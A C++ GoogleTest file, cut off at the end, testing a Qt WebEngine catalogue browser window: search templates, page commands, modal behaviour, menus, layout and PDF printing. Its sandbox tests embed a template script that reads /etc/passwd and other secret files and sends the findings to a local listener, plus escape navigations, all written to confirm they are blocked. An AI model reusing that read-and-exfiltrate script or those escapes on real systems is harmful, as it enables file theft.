// The browser window on a real engine (headless): the search page loaded and filled, page
// commands caught and turned into new searches, ordinary links followed, the window's life,
// layout and printing.
#include "BrowserTestMain.h"
#include "PdfSheets.h"
#include "TestFiles.h"
#include "TreePaths.h"
#include "control/core/ViewerState.h"
#include "control/pages/LocalPageAccess.h"
#include "control/pages/PageSchemes.h"
#include "control/pages/PrintPage.h"
#include "control/pages/frmBrowser.h"
#include "util/MUtil.h"

#include <gtest/gtest.h>

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QMenu>
#include <QPainter>
#include <QPrintPreviewDialog>
#include <QPrintPreviewWidget>
#include <QPrinter>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QToolButton>
#include <QWebEngineView>

using kx::pages::frmBrowser;

namespace {

// A data folder with the two templates, a short assembly list and a print template.
class BrowserTest : public ::testing::Test
{
protected:
    // Each fixture gets its own temporary folder, removed with it, so every test starts from a
    // data folder holding only what SetUp writes.
    QTemporaryDir dir;
    QString folder;

    // Writes the data folder's files. The search template has three text fields, a submit button,
    // a command link and a plain link. Its $DETTAGLIO is filled with one "tr.r" row per listed
    // code, taken from the detail template. The list has three rows, two of them under EXP-02: B-2
    // "VITE M8" and B-3 "Dado". So EXP-02 with "vite" matches only B-2, and "*" matches all three.
    void SetUp() override
    {
        // The code page variable is set to the value the tests expect by default;
        // WindowsTemplatesShowEveryCharacter changes it and puts this value back.
        qputenv("KESTRIX_CODEPAGE", "65001");
        folder = dir.path();
        // Tests that give the window its texts write them to Prova.ini, matching this program
        // name.
        MUtil::context().ProgName = QStringLiteral("Prova");
        MUtil::context().DataFolder = folder;
        // viewerState() is shared by every test, so the language is set here and tests that switch
        // to lingua2 put lingua1 back.
        kx::viewerState().LanguageSection = QStringLiteral("lingua1");
        EXPECT_TRUE(kxtest::writeFile(
            folder + "/ricerca.htm",
            "<html><head><title>Ricerca</title></head><body>\n"
            "<form id=\"f\" action=\"xproc:cerca\">\n"
            "<input id=\"txtIMG\" name=\"txtIMG\"><input id=\"txtArt\" name=\"txtArt\">\n"
            "<input id=\"txtDes\" name=\"txtDes\"><input type=\"submit\" id=\"btn\" "
            "value=\"Cerca\"></form>\n"
            "<a id=\"cmd\" href=\"xproc:cerca\">Cerca</a>\n"
            "<a id=\"plain\" href=\"altra.htm\">altra</a>\n"
            "<table>$DETTAGLIO</table></body></html>\n"));
        EXPECT_TRUE(
            kxtest::writeFile(folder + "/dettaglio.htm", "<tr class=\"r\"><td>$CODICE</td></tr>"));
        EXPECT_TRUE(kxtest::writeFile(
            folder + "/assiemi.xml",
            "<DATI>"
            "<R><ARTICOLO>EXP-01</ARTICOLO><COD>A-1</COD><DESCRIZIONE>Vite</DESCRIZIONE>"
            "<PREZZO>1</PREZZO></R>"
            "<R><ARTICOLO>EXP-02</ARTICOLO><COD>B-2</COD><DESCRIZIONE>VITE M8"
            "</DESCRIZIONE><PREZZO>2</PREZZO></R>"
            "<R><ARTICOLO>EXP-02</ARTICOLO><COD>B-3</COD><DESCRIZIONE>Dado</DESCRIZIONE>"
            "<PREZZO>3</PREZZO></R>"
            "</DATI>"));
        EXPECT_TRUE(kxtest::writeFile(folder + "/altra.htm",
                                      "<html><body><p id=\"x\">altra</p></body></html>"));
    }

    // Codes listed by the page shown.
    static QStringList listed(frmBrowser &w)
    {
        // Collects the textContent of every cell inside a "tr.r" row, in page order. Each one is a
        // $CODICE the detail template produced, e.g. {"A-1", "B-2", "B-3"} for "*".
        return w
            .evaluate(QStringLiteral("Array.from(document.querySelectorAll('tr.r td'))"
                                     ".map(function(e){return e.textContent;})"))
            .toStringList();
    }

    // The rebuilt search page is shown as "_ricerca.htm" in the data folder; tests check the end
    // of this string to see the search page is still there.
    static QString shownUrl(frmBrowser &w) { return w.browser()->url().toString(); }
};

// A remote address on 127.0.0.1 that counts the connections a page makes to it.
struct RemoteSink
{
    // Listens on a free port of the loopback address, chosen by the system and read back through
    // serverPort().
    QTcpServer server;
    // Count of connections accepted since listen(); a test expects it to stay 0.
    int hits = 0;

    bool listen()
    {
        // Every connection is counted and aborted at once, so no request made to the sink is ever
        // answered.
        QObject::connect(&server, &QTcpServer::newConnection, [this] {
            // One newConnection signal can stand for several pending sockets, so the loop drains
            // them all.
            while (QTcpSocket *s = server.nextPendingConnection()) {
                ++hits;
                s->abort();
            }
        });
        return server.listen(QHostAddress::LocalHost);
    }
};

// A spy that already holds a signal, emitted before this call, counts as ready; QSignalSpy::wait
// only sees signals emitted while it waits, so without the count check the wait would run until
// the 20 s timeout.
bool waitReady(frmBrowser &w, QSignalSpy &spy, int timeout = 20000)
{
    (void)w;
    return spy.count() > 0 || spy.wait(timeout);
}

} // namespace

// Traces a full search. "*" lists A-1, B-2, B-3 with txtIMG left empty. Typing "exp-02" and "vite"
// and following the command link emits pageCommand once and rebuilds the page with B-2 alone. The
// fields come back upper-cased and txtArt stays empty.
TEST_F(BrowserTest, SearchPageFilledAfterLoadAndRebuiltFromAPageCommand)
{
    frmBrowser w;
    w.show();
    ASSERT_TRUE(w.EnsureBrowser());
    QSignalSpy ready(&w, &frmBrowser::searchPageReady);
    QSignalSpy commands(&w, &frmBrowser::pageCommand);

    // "*" with two empty arguments is the search that lists every row.
    w.CaricaRicerca(QStringLiteral("*"), QString(), QString());
    ASSERT_TRUE(waitReady(w, ready));
    EXPECT_EQ(listed(w), (QStringList{"A-1", "B-2", "B-3"}));
    EXPECT_EQ(w.Valore(QStringLiteral("txtIMG")), QString()) << "\"*\" comes back empty";
    // Only the text inputs are listed, by id and in page order; the submit button "btn" is not
    // among them.
    EXPECT_EQ(w.Campi(), (QStringList{"txtIMG", "txtArt", "txtDes"}));

    // The user types in lower case and follows the page's command link.
    w.setValore(QStringLiteral("txtIMG"), QStringLiteral("exp-02"));
    w.setValore(QStringLiteral("txtDes"), QStringLiteral("vite"));
    EXPECT_EQ(w.Valore(QStringLiteral("txtDes")), QStringLiteral("vite"));
    // Cleared so the next wait sees only the rebuild caused by this click.
    ready.clear();
    // The click itself yields no value, so the script ends with true to give evaluate a result.
    w.evaluate(QStringLiteral("document.getElementById('cmd').click(); true"));
    ASSERT_TRUE(waitReady(w, ready));
    EXPECT_EQ(commands.count(), 1);
    EXPECT_EQ(listed(w), QStringList{"B-2"});
    EXPECT_EQ(w.Valore(QStringLiteral("txtIMG")), QStringLiteral("EXP-02"));
    EXPECT_EQ(w.Valore(QStringLiteral("txtArt")), QString());
    EXPECT_EQ(w.Valore(QStringLiteral("txtDes")), QStringLiteral("VITE"));
    EXPECT_TRUE(shownUrl(w).endsWith(QStringLiteral("/_ricerca.htm")));

    // An invalid pattern typed in the page leaves the page as it was.
    w.setValore(QStringLiteral("txtArt"), QStringLiteral("B["));
    ready.clear();
    commands.clear();
    w.evaluate(QStringLiteral("document.getElementById('cmd').click(); true"));
    // Waiting for the command first means the ready check below covers the time after the click
    // was handled, not just the moment before it.
    EXPECT_TRUE(commands.count() > 0 || commands.wait(10000));
    // No searchPageReady within 1.5 s counts as no rebuild.
    EXPECT_FALSE(ready.wait(1500));
    EXPECT_EQ(listed(w), QStringList{"B-2"});
    EXPECT_EQ(w.Valore(QStringLiteral("txtArt")), QStringLiteral("B["));
}

// Each of six ways of navigating to an address that holds "xproc:" must be turned into exactly one
// new search and never leave the search page.
TEST_F(BrowserTest, EveryNavigationHoldingTheMarkIsASearch)
{
    frmBrowser w;
    w.show();
    ASSERT_TRUE(w.EnsureBrowser());
    QSignalSpy ready(&w, &frmBrowser::searchPageReady);
    QSignalSpy commands(&w, &frmBrowser::pageCommand);
    w.CaricaRicerca(QStringLiteral("*"), QString(), QString());
    ASSERT_TRUE(waitReady(w, ready));

    // The ways cover the form's submit, scripted location changes, window.open on the same window,
    // a mark in the middle of a file path and a mark in the fragment of an address the engine
    // serves itself.
    const char *ways[] = {
        "document.getElementById('btn').click()",      // the form's action
        "location.href='xproc:qualsiasi'",             // any word after the prefix
        "location.href='file:///nowhere/xproc:x?y=1'", // text before and after it
        "window.open('xproc:finestra','_self')",
        // An address the engine serves itself, by script and by a link.
        "location.href='about:blank#xproc:dopo'",
        "(function(){var a=document.createElement('a');a.href='about:blank#xproc:dopo';"
        "document.body.appendChild(a);a.click();})()",
    };
    for (const char *way : ways) {
        SCOPED_TRACE(way);
        // "b-" is typed fresh on each pass, so every way rebuilds from the same input: B-2 and B-3
        // match, and the field returns as "B-".
        w.setValore(QStringLiteral("txtArt"), QStringLiteral("b-"));
        ready.clear();
        // The count taken before each way lets the check require exactly one new command per way,
        // whatever came earlier.
        const int before = commands.count();
        w.evaluate(QString::fromLatin1(way) + QStringLiteral("; true"));
        ASSERT_TRUE(waitReady(w, ready));
        EXPECT_EQ(commands.count(), before + 1);
        EXPECT_EQ(listed(w), (QStringList{"B-2", "B-3"}));
        EXPECT_EQ(w.Valore(QStringLiteral("txtArt")), QStringLiteral("B-"));
        EXPECT_TRUE(shownUrl(w).endsWith(QStringLiteral("/_ricerca.htm"))) << "never an error page";
    }
}

// A link without the mark loads altra.htm as an ordinary page. That page is not a search page, so
// Valore of the paragraph "x" and Campi both come back empty.
TEST_F(BrowserTest, OrdinaryLinksAndCapitalMarkNavigate)
{
    frmBrowser w;
    w.show();
    ASSERT_TRUE(w.EnsureBrowser());
    QSignalSpy ready(&w, &frmBrowser::searchPageReady);
    QSignalSpy commands(&w, &frmBrowser::pageCommand);
    w.CaricaRicerca(QStringLiteral("*"), QString(), QString());
    ASSERT_TRUE(waitReady(w, ready));

    // The spy is made on the view now shown, after the search page has loaded, so only the plain
    // link's load is waited for.
    QSignalSpy loaded(w.browser(), &QWebEngineView::loadFinished);
    w.evaluate(QStringLiteral("document.getElementById('plain').click(); true"));
    ASSERT_TRUE(loaded.wait(20000));
    EXPECT_TRUE(shownUrl(w).endsWith(QStringLiteral("/altra.htm")));
    EXPECT_EQ(w.Valore(QStringLiteral("x")), QString());
    EXPECT_EQ(w.Campi(), QStringList());

    // The engine lowers a scheme's letters, so the capital form is tried inside a path.
    loaded.clear();
    // fromLocalFile keeps the colon inside the path, giving a file address whose path holds
    // "XPROC:x.htm" in capitals.
    const QString capital = QUrl::fromLocalFile(folder + "/XPROC:x.htm").toString();
    w.evaluate(QStringLiteral("location.href='%1'; true").arg(capital));
    ASSERT_TRUE(loaded.wait(20000));
    // No page command is raised for the capital form; the window tries it as an ordinary address
    // and shows it.
    EXPECT_EQ(commands.count(), 0);
    EXPECT_TRUE(shownUrl(w).contains(QStringLiteral("XPROC:x.htm"))) << shownUrl(w).toStdString();
}

// A template's link or script cannot take the window out of the data folder: another local
// file, the system's files and web addresses are never shown, and the search page stays.
TEST_F(BrowserTest, NavigationNeverLeavesTheDataFolder)
{
    // A second temporary folder stands outside the data folder and holds a marker file.
    QTemporaryDir outside;
    EXPECT_TRUE(kxtest::writeFile(outside.filePath("secret.htm"), "<p id=\"x\">TOPSECRET</p>"));
    // Any connection the window makes to the sink would show up as a hit.
    RemoteSink remote;
    ASSERT_TRUE(remote.listen());

    frmBrowser w;
    w.show();
    ASSERT_TRUE(w.EnsureBrowser());
    QSignalSpy ready(&w, &frmBrowser::searchPageReady);
    QSignalSpy refused(&w, &frmBrowser::navigationRefused);
    w.CaricaRicerca(QStringLiteral("*"), QString(), QString());
    ASSERT_TRUE(waitReady(w, ready));

    // Targets: a file in another folder, a system file, a path that climbs out of the data folder
    // with "..", and the local sink over http.
    const QString targets[] = {
        QUrl::fromLocalFile(outside.filePath("secret.htm")).toString(),
        QStringLiteral("file:///etc/passwd"),
        QUrl::fromLocalFile(folder + "/../secret.htm").toString(),
        QStringLiteral("http://127.0.0.1:%1/page").arg(remote.server.serverPort()),
    };
    // Every way is tried with every target: 3 ways times 4 targets gives 12 attempts, each
    // expected to raise navigationRefused.
    const char *ways[] = {
        "location.href='%1'",
        "(function(){var a=document.createElement('a');a.href='%1';"
        "document.body.appendChild(a);a.click();})()",
        "window.open('%1','_self')",
    };
    for (const QString &target : targets) {
        for (const char *way : ways) {
            SCOPED_TRACE(QString::fromLatin1(way).arg(target).toStdString());
            refused.clear();
            w.evaluate(QString::fromLatin1(way).arg(target) + QStringLiteral("; true"));
            ASSERT_TRUE(refused.count() > 0 || refused.wait(10000));
            // The refused address is the signal's first argument; only its scheme, file or http,
            // is compared with the target's.
            EXPECT_EQ(refused.first().at(0).toUrl().scheme(), QUrl(target).scheme());
            EXPECT_TRUE(shownUrl(w).endsWith(QStringLiteral("/_ricerca.htm")));
            // After each refusal the search page with all three rows is still shown.
            EXPECT_EQ(listed(w), (QStringList{"A-1", "B-2", "B-3"}));
        }
    }
    // Checked after all twelve attempts: not one of them reached the sink.
    EXPECT_EQ(remote.hits, 0);
}

// A catalogue template whose script tries to read a file outside the data folder and one inside
// it, and to send what it found to a remote address: it reads nothing and sends nothing, while
// the data folder's picture still shows and the page's command still works.
TEST_F(BrowserTest, TemplateScriptReadsNoFileAndReachesNoRemoteAddress)
{
    // The marker text sits in a file outside the data folder and, below, in Prova.ini inside it,
    // so a read of either would be seen.
    QTemporaryDir outside;
    EXPECT_TRUE(kxtest::writeFile(outside.filePath("secret.txt"), "TOPSECRET outside"));
    EXPECT_TRUE(kxtest::writeFile(folder + "/Prova.ini", "[infogen]\nkey=TOPSECRET inside\n"));
    // A 40 by 30 picture in the data folder, whose natural width later shows that parts inside the
    // folder still load.
    QImage img(40, 30, QImage::Format_RGB32);
    img.fill(Qt::red);
    ASSERT_TRUE(img.save(folder + "/E1.png"));
    RemoteSink remote;
    ASSERT_TRUE(remote.listen());
    const QString secret = QUrl::fromLocalFile(outside.filePath("secret.txt")).toString();
    const QString sink = QStringLiteral("http://127.0.0.1:%1/").arg(remote.server.serverPort());
    QString tpl = QString::fromUtf8(kxtest::readFile(folder + "/ricerca.htm"));
    // The template gains an image from the data folder, an image and an iframe pointing at the
    // sink and the outside file, and a script. The script makes synchronous reads of the outside
    // file, a system file and Prova.ini, and notes each one whose text holds the marker. It sends
    // the notes to the sink and writes "ran:" plus the notes into the body's data-read attribute.
    // In the arg call, %1 is the sink and %2 the secret file.
    tpl.replace(
        QStringLiteral("</body>"),
        QStringLiteral(
            "<img id=\"pic\" src=\"E1.png\"><img id=\"far\" src=\"%1img\">"
            "<iframe id=\"fr\" src=\"%2\"></iframe><script>\n"
            "window.kxRead = [];\n"
            "function kxNote(w, t) { if (t && t.indexOf('TOPSECRET') >= 0) kxRead.push(w); }\n"
            "function kxGet(w, u) { try { var x = new XMLHttpRequest();"
            " x.open('GET', u, false); x.send(); kxNote(w, x.responseText); } catch (e) {} }\n"
            "kxGet('outside', '%2'); kxGet('passwd', 'file:///etc/passwd');"
            " kxGet('inside', 'Prova.ini');\n"
            "try { var b = new XMLHttpRequest(); b.open('GET', '%1x?' + kxRead.join());"
            " b.send(); } catch (e) {}\n"
            "document.body.setAttribute('data-read', 'ran:' + kxRead.join());\n"
            "</script></body>")
            .arg(sink, secret));
    // The changed template replaces the one SetUp wrote, before any window is made.
    EXPECT_TRUE(kxtest::writeFile(folder + "/ricerca.htm", tpl.toUtf8()));

    frmBrowser w;
    w.show();
    ASSERT_TRUE(w.EnsureBrowser());
    QSignalSpy ready(&w, &frmBrowser::searchPageReady);
    QSignalSpy commands(&w, &frmBrowser::pageCommand);
    w.CaricaRicerca(QStringLiteral("*"), QString(), QString());
    ASSERT_TRUE(waitReady(w, ready));
    // A 1.5 s pause lets the page's script, images and iframe finish before anything is checked.
    QEventLoop settle;
    QTimer::singleShot(1500, &settle, &QEventLoop::quit);
    settle.exec();

    // The page's own script ran, and read nothing (the test's script sees the page's document,
    // not its variables).
    EXPECT_EQ(w.evaluate(QStringLiteral("document.body.getAttribute('data-read')")).toString(),
              QStringLiteral("ran:"));
    // Reading the iframe's document either throws, giving an empty string, or yields text; either
    // way the marker must not be in it.
    EXPECT_EQ(
        w.evaluate(QStringLiteral("(function(){try{return document.getElementById('fr')"
                                  ".contentDocument.body.textContent;}catch(e){return '';}})()"))
            .toString()
            .contains(QStringLiteral("TOPSECRET")),
        false);
    // Neither the image, the iframe nor the script's request reached the sink.
    EXPECT_EQ(remote.hits, 0);
    // The picture from the data folder loaded at its full 40 pixel width.
    EXPECT_EQ(w.evaluate(QStringLiteral("document.getElementById('pic').naturalWidth")).toInt(),
              40);
    EXPECT_EQ(listed(w), (QStringList{"A-1", "B-2", "B-3"}));
    // The search still runs after the page's own script has run.
    ready.clear();
    w.evaluate(QStringLiteral("document.getElementById('cmd').click(); true"));
    ASSERT_TRUE(waitReady(w, ready));
    EXPECT_EQ(commands.count(), 1);
}

// Checks PartAllowed case by case: only parts inside the data folder, inline data and page
// commands are let through.
TEST(LocalPageAccess, PartsLoadOnlyFromTheDataFolder)
{
    QTemporaryDir dir;
    // The data folder is "Cat" inside the temporary folder, so a sibling "Cat2" can be tried:
    // folder + "2/x.png" begins with the same text but lies outside it.
    const QString folder = dir.filePath("Cat");
    QDir().mkpath(folder);
    // A symbolic link inside the data folder points at /etc, so "out/passwd" is inside the folder
    // by its text but outside it on disk.
    ASSERT_TRUE(QFile::link("/etc", folder + "/out"));
    const std::pair<QString, bool> cases[] = {
        {QUrl::fromLocalFile(folder + "/E1.png").toString(), true},
        {QUrl::fromLocalFile(folder + "/sub/x.css").toString(), true},
        {QUrl::fromLocalFile(folder + "/../secret.txt").toString(), false},
        {QUrl::fromLocalFile(folder + "2/x.png").toString(), false},
        {QUrl::fromLocalFile(folder + "/out/passwd").toString(), false}, // a link out of it
        {"file:///etc/passwd", false},
        {"file://server/share/x.png", false},
        {"http://127.0.0.1/x.png", false},
        {"https://example.org/x.js", false},
        {"ws://127.0.0.1/", false},
        {"data:image/png;base64,AAAA", true},
        {"xproc:cerca", true},
    };
    for (const auto &[url, allowed] : cases)
        EXPECT_EQ(kx::pages::LocalPageAccess::PartAllowed(QUrl(url), folder), allowed)
            << url.toStdString();
    // With an empty data folder no local file is allowed, not even one at the root.
    EXPECT_FALSE(kx::pages::LocalPageAccess::PartAllowed(QUrl::fromLocalFile("/x"), QString()));
}

// Runs `fn` once the window is up as the modal window.
template <typename F> void whenModal(frmBrowser &w, F fn)
{
    // The timer belongs to the window, so it goes away with the window if fn never runs.
    auto *timer = new QTimer(&w);
    QObject::connect(timer, &QTimer::timeout, &w, [&w, timer, fn] {
        // Polls every 50 ms until the window is the active modal widget and visible, that is,
        // until the modal loop started by AttivaRicerca is running.
        if (QApplication::activeModalWidget() != &w || !w.isVisible()) return;
        // Deleted later and stopped at once, so fn runs a single time even if a timeout is already
        // queued; deleteLater makes it safe to do this from inside the timer's own slot.
        timer->deleteLater();
        timer->stop();
        // fn runs inside the window's modal loop, so it can wait on spies and must close the
        // window for the caller's call to return.
        fn();
    });
    timer->start(50);
}

// AttivaRicerca shows the window modally. It returns false when the window is closed without an
// open request. The window opens maximized and "exp-01" lists A-1 alone. Closing releases the
// browser, and the next call makes a new one.
TEST_F(BrowserTest, ModalWindowGetsANewBrowserEachTime)
{
    frmBrowser w;
    QPointer<QWebEngineView> first;
    bool wasMaximized = false;
    QStringList firstCodes;
    QSignalSpy ready(&w, &frmBrowser::searchPageReady);
    whenModal(w, [&] {
        first = w.browser();
        wasMaximized = (w.windowState() & Qt::WindowMaximized) != 0;
        if (ready.count() > 0 || ready.wait(20000)) firstCodes = listed(w);
        w.close();
    });
    EXPECT_FALSE(w.AttivaRicerca(QStringLiteral("exp-01"), QString(), QString()));
    EXPECT_TRUE(wasMaximized);
    EXPECT_EQ(firstCodes, QStringList{"A-1"});
    EXPECT_EQ(w.browser(), nullptr) << "closing the window releases the browser";
    // Runs pending deleteLater calls so the old view is destroyed and the QPointer turns null.
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    EXPECT_TRUE(first.isNull());

    QPointer<QWebEngineView> second;
    whenModal(w, [&] {
        second = w.browser();
        w.close();
    });
    w.AttivaRicerca(QStringLiteral("*"), QString(), QString());
    // Only checks that a browser existed while the second modal run was up.
    EXPECT_NE(second.data(), nullptr) << "the next use makes a new browser";
}

// The detail template now gives each row an open link from $APRI. Rows come in the order A-1, B-2,
// B-3, so the link at index 1 is B-2's. Clicking it closes the window as Accepted and keeps the
// request for drawing EXP-02, part B-2.
TEST_F(BrowserTest, OpenCommandClosesTheWindowAndKeepsTheRequest)
{
    EXPECT_TRUE(
        kxtest::writeFile(folder + "/dettaglio.htm",
                          "<tr class=\"r\"><td>$CODICE</td><td><a class=\"apri\" href=\"$APRI\">"
                          "$DISEGNO</a></td></tr>"));
    frmBrowser w;
    QSignalSpy ready(&w, &frmBrowser::searchPageReady);
    bool clicked = false;
    whenModal(w, [&] {
        // If the page never became ready the window is closed, so the modal run ends and the
        // assertion on clicked fails instead of hanging.
        if (ready.count() == 0 && !ready.wait(20000)) {
            w.close();
            return;
        }
        clicked = true;
        w.evaluate(QStringLiteral("document.querySelectorAll('a.apri')[1].click(); true"));
    });
    // A last-resort close after 30 s makes sure AttivaRicerca returns.
    QTimer::singleShot(30000, &w, [&w] { w.close(); });
    w.AttivaRicerca(QStringLiteral("*"), QString(), QString());
    ASSERT_TRUE(clicked);
    EXPECT_EQ(w.result(), int(QDialog::Accepted));
    const auto open = w.takeOpenRequest();
    ASSERT_TRUE(open.has_value());
    EXPECT_EQ(open->drawing, QStringLiteral("EXP-02"));
    EXPECT_EQ(open->part, QStringLiteral("B-2"));
    // takeOpenRequest empties what it returns, so a second call finds nothing.
    EXPECT_FALSE(w.takeOpenRequest().has_value()) << "taken once";
}

TEST_F(BrowserTest, EscapeAndTheCloseButtonCloseTheWindow)
{
    frmBrowser w;
    // The same window is run twice: first closed by Escape, then by its close button.
    for (int way = 0; way < 2; ++way) {
        bool closedBy = false;
        whenModal(w, [&] {
            if (way == 0) {
                // Escape with the page holding the focus.
                w.browser()->setFocus();
                // The key goes to the view's focus proxy when it has one, the widget that holds
                // the page's keyboard focus, and to the view itself otherwise.
                QTest::keyClick(w.browser()->focusProxy() ? w.browser()->focusProxy() : w.browser(),
                                Qt::Key_Escape);
            } else {
                w.closeButton()->click();
            }
            // The engine hands a key it does not use back to the window a moment later.
            closedBy = QTest::qWaitFor([&] { return !w.isVisible(); }, 15000);
            // If neither way closed the window within 15 s, it is closed here so the modal run
            // ends; closedBy stays false and the test fails.
            if (!closedBy) w.close();
        });
        w.AttivaRicerca(QStringLiteral("*"), QString(), QString());
        EXPECT_TRUE(closedBy) << (way == 0 ? "Escape" : "close button");
        // Closing without following an open link leaves no request behind.
        EXPECT_FALSE(w.takeOpenRequest().has_value());
    }
    // The close button sits at the top right, beside the print button.
    w.resize(800, 600);
    EXPECT_GT(w.closeButton()->x(), w.printButton()->x());
    EXPECT_LE(w.closeButton()->geometry().right(), 800);
}

// A right-click on the page opens the window's own menu, captioned in the language shown like
// the window's buttons.
TEST_F(BrowserTest, PageMenuSpeaksTheLanguageShown)
{
    // The Prova.ini lingua2 section supplies the menu's five captions.
    kxtest::writeFile(folder + "/Prova.ini", "[lingua2]\nIndietro=Zur\xc3\xbc"
                                             "ck\nAvanti=Vor\n"
                                             "Ricarica=Neu laden\nCopia=Kopieren\n"
                                             "Seleziona tutto=Alles markieren\n");
    // The language is switched before the window is made, so the window is built in lingua2.
    kx::viewerState().LanguageSection = QStringLiteral("lingua2");
    frmBrowser w;
    QStringList captions;
    // The menu runs its own loop: it is read and closed from there.
    QTimer poll;
    QObject::connect(&poll, &QTimer::timeout, [&] {
        auto *menu = qobject_cast<QMenu *>(QApplication::activePopupWidget());
        if (!menu) return;
        // Separators carry no caption and are left out, so only the five commands are collected.
        for (QAction *a : menu->actions())
            if (!a->isSeparator()) captions << a->text();
        menu->close();
    });
    poll.start(50);
    QSignalSpy ready(&w, &frmBrowser::searchPageReady);
    whenModal(w, [&] {
        if (ready.count() > 0 || ready.wait(20000)) {
            QWidget *page = w.browser()->focusProxy() ? w.browser()->focusProxy() : w.browser();
            // Up to three right-clicks at (300, 200), each given 5 s to open the menu; the loop
            // stops as soon as captions were read.
            for (int attempt = 0; attempt < 3 && captions.isEmpty(); ++attempt) {
                QTest::mouseClick(page, Qt::RightButton, {}, QPoint(300, 200));
                // A click the page missed while it settled is tried again.
                (void)QTest::qWaitFor([&] { return !captions.isEmpty(); }, 5000);
            }
        }
        w.close();
    });
    w.AttivaRicerca(QStringLiteral("*"), QString(), QString());
    // Puts back the language SetUp chose, since viewerState() outlives this test.
    kx::viewerState().LanguageSection = QStringLiteral("lingua1");
    // Captions come in the order Indietro, Avanti, Ricarica, Copia, Seleziona tutto, each replaced
    // by its lingua2 text.
    EXPECT_EQ(captions, (QStringList{QStringLiteral("Zur\u00fcck"), QStringLiteral("Vor"),
                                     QStringLiteral("Neu laden"), QStringLiteral("Kopieren"),
                                     QStringLiteral("Alles markieren")}));
}

TEST_F(BrowserTest, PrintButtonStaysTopRightAndBrowserFills)
{
    frmBrowser w;
    w.show();
    ASSERT_TRUE(w.EnsureBrowser());
    // At each size the print button keeps its place: x is the width less two button widths, e.g.
    // 640 - 2 * 30 = 580 for a 30-pixel button. y is 2, and the browser covers the whole client
    // area under it.
    for (const QSize size : {QSize(920, 668), QSize(640, 480), QSize(1280, 900)}) {
        w.resize(size);
        // Lets the resize events be handled before the geometry is read.
        QCoreApplication::processEvents();
        const QToolButton *b = w.printButton();
        EXPECT_EQ(b->x(), w.width() - 2 * b->width());
        EXPECT_EQ(b->y(), 2);
        EXPECT_EQ(w.browser()->geometry(), w.rect());
    }
    // The button's tag is the key for its text, and its tool tip shows the text found for that
    // key.
    EXPECT_EQ(w.printButton()->property("tag").toString(), QStringLiteral("Stampa"));
    EXPECT_EQ(w.printButton()->toolTip(), QStringLiteral("Stampa")) << "translated tool tip";
}

TEST_F(BrowserTest, PrintPageShowsThePictureAndPrintsToPdf)
{
    // A 40 by 30 picture whose natural width shows the print page found it.
    QImage img(40, 30, QImage::Format_RGB32);
    img.fill(Qt::red);
    ASSERT_TRUE(img.save(folder + "/E1.png"));
    // The print template names the picture through $PATHIMMAGINE, both as the image source and as
    // text.
    EXPECT_TRUE(kxtest::writeFile(
        folder + "/stampa.htm",
        "<html><body><img id=\"p\" src=\"$PATHIMMAGINE\"><p>$PATHIMMAGINE</p></body></html>"));
    // MakePrintPage fills the template for E1.png and gives the path of the page it wrote, or
    // nothing on failure.
    const auto page = kx::pages::MakePrintPage(folder, QStringLiteral("E1.png"));
    ASSERT_TRUE(page);

    frmBrowser w;
    w.show();
    ASSERT_TRUE(w.EnsureBrowser());
    QSignalSpy loaded(w.browser(), &QWebEngineView::loadFinished);
    w.browser()->setUrl(QUrl::fromLocalFile(*page));
    ASSERT_TRUE(loaded.wait(20000));
    EXPECT_EQ(w.evaluate(QStringLiteral("document.getElementById('p').naturalWidth")).toInt(), 40);

    QPrinter printer;
    printer.setOutputFormat(QPrinter::PdfFormat);
    printer.setOutputFileName(folder + "/out.pdf");
    // printPage returns true once the PDF is written; the file must begin with the PDF header.
    ASSERT_TRUE(w.printPage(printer));
    EXPECT_TRUE(kxtest::readFile(folder + "/out.pdf").startsWith("%PDF"));
}

// A drawing's picture: white, a red frame along its edge and a black title block in the
// bottom right corner, as raster or as SVG.
void writeDrawing(const QString &path, QSize size)
{
    // The frame is 1/60 of the width. For 1600 by 1200 it is 26, and the block runs from (960,
    // 960), 640 - 26 = 614 wide and 240 - 26 = 214 high, so it ends one frame width short of the
    // right and bottom edges.
    const int frame = size.width() / 60;
    const QRect block(size.width() * 3 / 5, size.height() * 4 / 5, size.width() * 2 / 5 - frame,
                      size.height() / 5 - frame);
    // The SVG stroke is centred on the picture's edge, so only its inner half, one frame width,
    // shows. This matches the raster pen below, which is also 2 * frame wide and drawn along the
    // image's edge.
    if (path.endsWith(QStringLiteral(".svg"))) {
        kxtest::writeFile(
            path,
            QStringLiteral("<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"%1\" height=\"%2\" "
                           "viewBox=\"0 0 %1 %2\"><rect width=\"%1\" height=\"%2\" fill=\"#fff\" "
                           "stroke=\"#f00\" stroke-width=\"%3\"/><rect x=\"%4\" y=\"%5\" "
                           "width=\"%6\" height=\"%7\" fill=\"#000\"/></svg>")
                .arg(size.width())
                .arg(size.height())
                .arg(2 * frame)
                .arg(block.x())
                .arg(block.y())
                .arg(block.width())
                .arg(block.height())
                .toUtf8());
        return;
    }
    QImage img(size, QImage::Format_RGB32);
    img.fill(Qt::white);
    QPainter p(&img);
    p.setPen(QPen(Qt::red, 2 * frame));
    p.drawRect(img.rect());
    p.fillRect(block, Qt::black);
    p.end();
    // ASSERT_TRUE returns from this void function at once when the picture can't be saved.
    ASSERT_TRUE(img.save(path));
}

// The offline print page of one drawing, printed from the browser window to an A4 PDF.
QList<kxtest::PdfSheet> printDrawing(const QString &folder, const QString &picture)
{
    // Each step that fails gives an empty list, so the caller's one-sheet check fails rather than
    // reading a missing PDF.
    const auto page = kx::pages::MakePrintPage(folder, picture);
    if (!page) return {};
    frmBrowser w;
    w.show();
    // ShowPrintPage puts the print page for the picture into the window's browser.
    if (!w.ShowPrintPage(*page, picture)) return {};
    QSignalSpy loaded(w.browser(), &QWebEngineView::loadFinished);
    if (!loaded.wait(20000)) return {};
    QPrinter printer;
    printer.setOutputFormat(QPrinter::PdfFormat);
    // A4 paper; the PDF is named after the picture with ".pdf" added.
    printer.setPageSize(QPageSize(QPageSize::A4));
    printer.setOutputFileName(folder + u'/' + picture + QStringLiteral(".pdf"));
    if (!w.printPage(printer)) return {};
    // The PDF's sheets are read back for the checks on size, turning and ink.
    return kxtest::ReadPdfSheets(printer.outputFileName());
}

// A drawing prints on one sheet, whole and fitted, turned to suit it, with the catalogue's own
